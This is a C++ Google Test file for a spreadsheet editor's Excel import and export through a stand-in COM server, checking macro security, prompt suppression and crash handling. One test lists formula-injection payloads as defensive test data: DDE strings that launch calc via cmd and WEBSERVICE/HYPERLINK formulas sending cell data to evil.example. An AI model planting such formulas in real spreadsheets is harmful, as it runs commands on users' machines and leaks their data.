// The editor's import and export through COM's own path: "Excel.Application" registered in
// the test prefix for our stand-in server (build/standins/ExcelStandin.exe), started by
// CoCreateInstance as a local server in a process of its own, every call crossing the
// process boundary. The server writes its journal and workbooks where its registered
// command line says.
#include <gtest/gtest.h>

#include <windows.h>
#include <commdlg.h>

#include <cstring>
#include <fstream>
#include <iterator>
#include <sstream>
#include <string>
#include <vector>

#include "ExcelPages.h"
#include "ExcelRegistry.h"
#include "ExcelServed.h"
#include "Gallery.h"
#include "Input.h"
#include "SheetHost.h"
#include "Shown.h"
#include "ZCanpusPanelXArea.h"
#include "ZExcel.h"
#include "ZPanelButtonElement.h"
#include "ZPanelComboBoxElement.h"

using namespace sheettest;

namespace {

using xlstandin::ReadLines;

size_t Find(const std::vector<std::string>& lines, const std::string& part, size_t from = 0)
{
    for (size_t i = from; i < lines.size(); ++i)
        if (lines[i].find(part) != std::string::npos) return i;
    return SIZE_MAX;
}

// Waits up to `ms` for the journal to hold `part`.
bool WaitFor(const std::string& journal, const std::string& part, DWORD ms)
{
    const DWORD start = GetTickCount();
    do {
        if (Find(ReadLines(journal), part) != SIZE_MAX) return true;
        Sleep(100);
    } while (GetTickCount() - start < ms);
    return false;
}

}  // namespace

TEST(ExcelServer, AnImportAndAnExportThroughTheLocalServer)
{
    TempDir dir{"xlserver"};
    const std::string journal = dir.File("journal.txt");
    ASSERT_TRUE(xlstandin::RegisterServer("..\\standins\\ExcelStandin.exe", journal, dir.Path()));
    const std::string book = dir.File("grid.xlsx");
    {
        std::ofstream f(book, std::ios::binary);
        f << "Sheet1\tA1\tValue2\t見出し\nSheet1\tA2:B2\tMergeCells\tTrue\nSheet1\tA2:B2\tBorders(9).LineStyle\t1\n"
             "Sheet1\tB3\tFormula\t=A1\n";
    }
    {
        // A first start in a fresh prefix can be slow: warm the server once.
        ZExcel warm;
        ASSERT_NE(warm.GetApplication(), nullptr) << "the local server started";
    }
    ASSERT_TRUE(WaitFor(journal, "server\tend", 30000)) << "the server ends after the last release";
    std::ofstream(journal, std::ios::trunc).close();

    SheetHost h;
    ZTableCanpusPanelX* e = h.Editor();
    e->ImportExcel(3, 2, Text(book.c_str()), Text("Sheet1"));
    EXPECT_EQ(ModalRecorder::Calls().size(), 0u);
    ASSERT_EQ(e->GetUpdCnt(), 1);
    EXPECT_EQ(h.Stored(1, 1), "見出し");
    EXPECT_EQ(h.Stored(3, 2), "=A1");
    EXPECT_EQ(sheetstore::Merges(h.Memory(), 1, sheetstore::Range{}).size(), 1u);
    ASSERT_TRUE(WaitFor(journal, "server\tend", 30000)) << "Excel ends after the import";
    std::vector<std::string> j = ReadLines(journal);
    const size_t security = Find(j, "\tAutomationSecurity\tput\tI4:3");
    std::string openCall = "\tOpen\tget\tBSTR:";
    openCall += book;
    openCall += "|I4:0|BOOL:1|I4:5|BSTR:";
    const size_t open = Find(j, openCall);
    const size_t alerts = Find(j, "\tDisplayAlerts\tput\tBOOL:0");
    EXPECT_NE(security, SIZE_MAX);
    EXPECT_NE(open, SIZE_MAX) << "UpdateLinks 0, read-only, an empty password";
    EXPECT_LT(security, open) << "macros off before the workbook opens";
    EXPECT_LT(alerts, open) << "alerts off before the workbook opens";
    EXPECT_NE(Find(j, "\tClose\tcall\tBOOL:0"), SIZE_MAX) << "closed without saving";
    EXPECT_NE(Find(j, "Application\tQuit\tcall"), SIZE_MAX);

    std::ofstream(journal, std::ios::trunc).close();
    e->ExportExcel();
    EXPECT_EQ(ModalRecorder::Calls().size(), 0u);
    ASSERT_TRUE(WaitFor(journal, "\tMergeCells\tput", 5000));
    Sleep(500);
    EXPECT_EQ(Find(ReadLines(journal), "server\tend"), SIZE_MAX) << "the exported workbook keeps Excel running";
    std::vector<std::string> written = ReadLines(dir.File("Book1.txt"));
    EXPECT_NE(Find(written, "Sheet1\tA1\tFormula\t見出し"), SIZE_MAX);
    EXPECT_NE(Find(written, "Sheet1\tA2:B2\tMergeCells\tTrue"), SIZE_MAX);
    // The user would close the workbook; our stand-in has no window for that, so the test
    // ends its process.
    const DWORD pid = xlstandin::ServerProcess(journal);
    ASSERT_NE(pid, 0u);
    xlstandin::EndServer(pid);
}

namespace {

void PutClipboardText(const std::string& text)
{
    ASSERT_TRUE(OpenClipboard(nullptr));
    EmptyClipboard();
    HGLOBAL g = GlobalAlloc(GMEM_MOVEABLE, text.size() + 1);
    memcpy(GlobalLock(g), text.c_str(), text.size() + 1);
    GlobalUnlock(g);
    SetClipboardData(CF_TEXT, g);
    CloseClipboard();
}

bool Answers(HWND w)
{
    DWORD_PTR r = 0;
    return SendMessageTimeoutA(w, WM_NULL, 0, 0, SMTO_ABORTIFHUNG, 2000, &r) != 0;
}

std::vector<std::string> BoxTexts()
{
    std::vector<std::string> out;
    for (const RecordedModal& m : ModalRecorder::Calls())
        if (m.kind == ZMODAL_MESSAGEBOX) out.push_back(m.text);
    return out;
}

// What Excel makes of cell (row, 1) of the first sheet of a workbook file, read through a
// server: whether it holds a formula, and its Formula text.
struct ReadBack {
    bool formula = false;
    std::string text;
};
std::vector<ReadBack> ReadColumn(const std::string& path, int rows)
{
    std::vector<ReadBack> out;
    ZExcel xl;
    xl.SetFilePath(path.c_str());
    if (!xl.OpenToRead() || !xl.SelectSheet(1)) return out;
    for (int r = 1; r <= rows; ++r) {
        ReadBack b;
        xl.SelectCell(1, r);
        VARIANT v;
        VariantInit(&v);
        if (SUCCEEDED(ZAutoWrap(DISPATCH_PROPERTYGET, &v, xl.GetRange(), L"HasFormula", 0)) && v.vt == VT_BOOL)
            b.formula = v.boolVal != VARIANT_FALSE;
        VariantClear(&v);
        if (SUCCEEDED(ZAutoWrap(DISPATCH_PROPERTYGET, &v, xl.GetRange(), L"Formula", 0)) && v.vt == VT_BSTR) {
            char text[1024] = {};
            WideCharToMultiByte(932, 0, v.bstrVal, -1, text, sizeof text, nullptr, nullptr);
            b.text = text;
        }
        VariantClear(&v);
        out.push_back(b);
    }
    xl.CloseFile(1);
    return out;
}

}  // namespace

TEST(ExcelServer, CellTextsReachExcelAsFormulasOnlyInTheSheetsOwnLanguage)
{
    ServedExcel xl;
    ASSERT_TRUE(xl.Registered());
    // Texts a user types, pastes or imports; Excel must compute none of them but the
    // sheet's own formulas.
    const struct {
        const char* text;
        bool formula;  // as Excel holds it after the export
    } cases[] = {
        {"=cmd|' /C calc'!A0", false},
        {"=WEBSERVICE(\"http://evil.example/\"&A1)", false},
        {"=HYPERLINK(\"http://evil.example/\",\"ここ\")", false},
        {"-2+3+cmd|' /C calc'!A0", false},
        {"+cmd|' /C calc'!A0", false},
        {"@SUM(1+1)*cmd|' /C calc'!A0", false},
        {"=A1&\"x\"", false},
        {"-5", false},
        {"=SUM(A1:A3)*2", true},
        {"=max(a1,3)-(1.5/B2)", true},
    };
    std::string column;
    for (const auto& c : cases) column += std::string(c.text) + "\r\n";
    SheetHost h;
    PutClipboardText(column);
    h.Press(h.Cell(1, 1));
    input::Key(h.AreaWindow(), 'V', input::Ctrl);
    ASSERT_EQ(h.Stored(1, 1), cases[0].text);

    ModalRecorder::Clear();
    const DWORD start = GetTickCount();
    h.Editor()->ExportExcel();  // what the host does for the export page's button
    EXPECT_LT(GetTickCount() - start, 60000u);
    EXPECT_TRUE(BoxTexts().empty()) << BoxTexts().front();
    EXPECT_TRUE(Answers(h.Editor()->GetHWND()));
    // The workbook is written when the export lets go of it, and stays open in a visible
    // Excel; its user would close it.
    ASSERT_TRUE(PumpUntil([&] { return !xl.Written("Book1").empty(); }, 10000));
    xl.EndAll();

    const std::vector<ReadBack> back = ReadColumn(xl.Folder() + "\\Book1.txt", static_cast<int>(std::size(cases)));
    ASSERT_EQ(back.size(), std::size(cases));
    for (size_t i = 0; i < back.size(); ++i) {
        EXPECT_EQ(back[i].formula, cases[i].formula) << cases[i].text;
        EXPECT_EQ(back[i].text, cases[i].text) << "the text reads back as the user wrote it";
    }
    EXPECT_TRUE(xl.AllEnded());
}

namespace {

bool Told(const std::string& part)
{
    for (const std::string& t : BoxTexts())
        if (t.find(part) != std::string::npos) return true;
    return false;
}

}  // namespace

TEST(ExcelServer, AWorkbookThatWouldAskAQuestionIsReadWithoutOne)
{
    // Books a hidden Excel would ask about: nobody sees its question, so the browse of the
    // import page must never let it ask.
    const struct {
        const char* what;
        const char* line;  // the book's own setting
        bool opens;
        const char* told;
    } cases[] = {
        {"a book with a password", "\t\tPassword\tひみつ", false, "パスワードで保護されたブック"},
        {"a book reserved for writing", "\t\tWriteResPassword\tかく", true, nullptr},
        {"a book another user has open", "\t\tInUse\tTrue", true, nullptr},
    };
    for (const auto& c : cases) {
        ServedExcel xl;
        ASSERT_TRUE(xl.Registered());
        const std::string book = xl.Book("売上.xlsx", {c.line, "一月\tA1\tValue2\t1", "二月\t\tName\t二月"});
        ZApliElement app;
        TestHost host(520, 520);
        Shown<ImportExlPP> page(Text(""), 0, 0, 500, 500, &app);
        page.Show(host, 20);
        ImportExlPP* p = page.get();
        ModalRecorder::Clear();
        ModalRecorder::Handler([&](ZModalCall* call) -> INT_PTR {
            if (call->kind != ZMODAL_OPENFILE) return IDOK;
            auto* ofn = static_cast<OPENFILENAMEA*>(call->data);
            lstrcpynA(ofn->lpstrFile, book.c_str(), static_cast<int>(ofn->nMaxFile));
            return TRUE;
        });
        const DWORD start = GetTickCount();
        ClickOn(p, p->GetSansyoBt());
        ModalRecorder::Handler(nullptr);
        EXPECT_LT(GetTickCount() - start, 20000u) << c.what;
        EXPECT_TRUE(xl.Prompts().empty()) << c.what << ": Excel asked " << xl.Prompts().front();
        EXPECT_EQ(p->GetSheetCm()->isEnable() != 0, c.opens) << c.what;
        if (c.told) {
            EXPECT_TRUE(Told(c.told)) << c.what;
        } else {
            EXPECT_TRUE(BoxTexts().empty()) << c.what << ": " << BoxTexts().front();
        }
        EXPECT_NE(xl.Calls("DisplayAlerts"), std::vector<std::string>{}) << c.what;
        EXPECT_TRUE(xl.QuitCalled()) << c.what;
        EXPECT_TRUE(xl.AllEnded()) << c.what << ": Excel is not left running";
        EXPECT_TRUE(Answers(p->GetHWND())) << c.what;
        if (!c.opens) SaveGallery("ImportExlPP_protected_book", p->GetHWND());
        ModalRecorder::Clear();
    }
}

TEST(ExcelServer, AnImportOfAProtectedBookAsksNothingAndTakesNoStep)
{
    ServedExcel xl;
    ASSERT_TRUE(xl.Registered());
    const std::string book = xl.Book("locked.xlsx", {"\t\tPassword\tひみつ", "Sheet1\tA1\tValue2\t1"});
    SheetHost h("INSERT INTO tabledatatable (rowcolumn,row,column,caption,suusikibl) VALUES ('1-1',1,1,'before','0');");
    ModalRecorder::Clear();
    const DWORD start = GetTickCount();
    h.Editor()->ImportExcel(3, 2, Text(book.c_str()), Text("Sheet1"));
    EXPECT_LT(GetTickCount() - start, 20000u);
    EXPECT_TRUE(xl.Prompts().empty());
    EXPECT_TRUE(Told("パスワードで保護されたブック"));
    EXPECT_EQ(h.Editor()->GetUpdCnt(), 0);
    EXPECT_EQ(h.Stored(1, 1), "before");
    EXPECT_TRUE(xl.AllEnded());
}

TEST(ExcelServer, AnImportWhoseServerDiesMidCallTakesNoStepAndSaysSoOnce)
{
    // The server ends abruptly while it answers a call in the middle of the cells.
    ServedExcel xl("--die-after 150");
    ASSERT_TRUE(xl.Registered());
    std::vector<std::string> grid;
    for (int r = 1; r <= 10; ++r)
        for (char c = 'A'; c <= 'J'; ++c) grid.push_back(std::string("Sheet1\t") + c + std::to_string(r) + "\tValue2\t" + c);
    const std::string book = xl.Book("grid.xlsx", grid);
    SheetHost h("INSERT INTO tabledatatable (rowcolumn,row,column,caption,suusikibl) VALUES ('1-1',1,1,'before','0');");
    ModalRecorder::Clear();
    const DWORD start = GetTickCount();
    h.Editor()->ImportExcel(10, 10, Text(book.c_str()), Text("Sheet1"));
    EXPECT_LT(GetTickCount() - start, 60000u);
    EXPECT_EQ(BoxTexts().size(), 1u) << "one message, not one per remaining call";
    EXPECT_EQ(h.Editor()->GetUpdCnt(), 0) << "no step";
    EXPECT_EQ(h.Stored(1, 1), "before");
    EXPECT_STREQ(h.Cell(1, 1)->PeekCaption(), "before");
    EXPECT_TRUE(Answers(h.Editor()->GetHWND()));
    EXPECT_TRUE(xl.AllEnded());
}
